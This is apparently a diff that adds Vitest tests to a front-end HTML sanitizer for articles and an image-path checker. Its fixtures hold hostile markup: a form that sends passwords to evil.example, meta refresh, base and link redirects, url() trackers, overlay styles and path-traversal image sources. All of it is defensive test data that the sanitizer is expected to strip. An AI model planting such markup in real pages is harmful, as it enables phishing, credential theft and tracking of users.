@@ -1,6 +1,6 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from 'vitest'
-import { sanitizeArticle } from './sanitize'
+import { isImageRootPath, sanitizeArticle } from './sanitize'
 
 describe('article markup', () => {
   it('keeps the formatting of an article', () => {
@@ -28,5 +28,76 @@ describe('article markup', () => {
 
   it.each([[null], [undefined], [42], ['']])('a body that is not markup (%s) shows nothing', (body) => {
     expect(sanitizeArticle(body)).toBe('')
+  })
+
+  const clean = (markup: string) => {
+    const out = document.createElement('div')
+    out.innerHTML = sanitizeArticle(markup)
+    return out
+  }
+
+  it.each([
+    ['a style element that restyles the app', '<p>正文</p><style>body{display:none}</style><p>再</p>', 'style'],
+    ['a form posting a password elsewhere', '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>', 'form'],
+    ['a lone password input', '<input type="password">', 'input'],
+    ['a text area and a select', '<textarea></textarea><select><option>1</option></select>', 'textarea'],
+    ['an embedded object', '<object data="x.swf"></object><embed src="x.swf">', 'object'],
+    ['a link element', '<link rel="stylesheet" href="https://evil.example/a.css">', 'link'],
+    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
+    ['a base element', '<base href="https://evil.example/">', 'base'],
+  ])('drops %s', (_, markup, tag) => {
+    const out = clean(markup)
+    expect(out.querySelector(tag)).toBeNull()
+    expect(out.innerHTML).not.toContain('evil.example')
+  })
+
+  it.each([
+    ['fixed', 'position:fixed;top:0;left:0;width:100%;z-index:9999;background:#fff'],
+    ['absolute', 'position: absolute; top: 0'],
+    ['sticky', 'position:STICKY'],
+  ])('takes %s positioning out of inline styles and keeps the rest', (_, style) => {
+    const el = clean(`<div style="${style}">覆盖</div>`).querySelector('div')
+    expect(el?.style.position ?? '').toBe('')
+    expect(el?.textContent).toBe('覆盖')
+  })
+
+  it('keeps relative positioning and ordinary styles', () => {
+    const el = clean('<p style="position:relative;color:#d9363e;text-align:center">提示</p>').querySelector('p')
+    expect(el?.style.position).toBe('relative')
+    expect(el?.style.color).not.toBe('')
+    expect(el?.style.textAlign).toBe('center')
+  })
+
+  it('loads nothing through url() in styles', () => {
+    const out = clean('<p style="background-image:url(https://evil.example/t.gif);color:red">x</p><div style="background:url(//evil.example/p)">y</div>')
+    expect(out.innerHTML).not.toContain('evil.example')
+    expect(out.querySelector('p')?.style.color).toBe('red')
+  })
+
+  it.each([
+    ['/main/img/news/a.svg', true],
+    ['/main/upload/head/x.png', true],
+    ['https://evil.example/track.gif?u=1', false],
+    ['//evil.example/main/img/a.svg', false],
+    ['/main/../private/x.png', false],
+    ['/main%2F..%2Fx.png', false],
+    ['/mainx/a.png', false],
+    ['data:image/png;base64,AAAA', false],
+    ['img/a.png', false],
+  ])('a picture at %s is kept: %s', (src, kept) => {
+    expect(isImageRootPath(src, '/main')).toBe(kept)
+    expect(clean(`<img src="${src}" alt="图">`).querySelector('img')?.getAttribute('src') ?? null).toBe(kept ? src : null)
+  })
+
+  it('reads an image root given as a full address', () => {
+    expect(isImageRootPath('https://img.example.cn/main/a.png', 'https://img.example.cn/main')).toBe(true)
+    expect(isImageRootPath('/main/a.png', 'https://img.example.cn/main')).toBe(false)
+    expect(isImageRootPath('https://img.example.cn/other/a.png', 'https://img.example.cn/main/')).toBe(false)
+  })
+
+  it('keeps links, opened without handing over the page', () => {
+    const a = clean('<a href="https://www.example.cn/guide">指南</a>').querySelector('a')
+    expect(a?.getAttribute('href')).toBe('https://www.example.cn/guide')
+    expect(a?.getAttribute('rel')).toBe('noopener noreferrer')
   })
 })
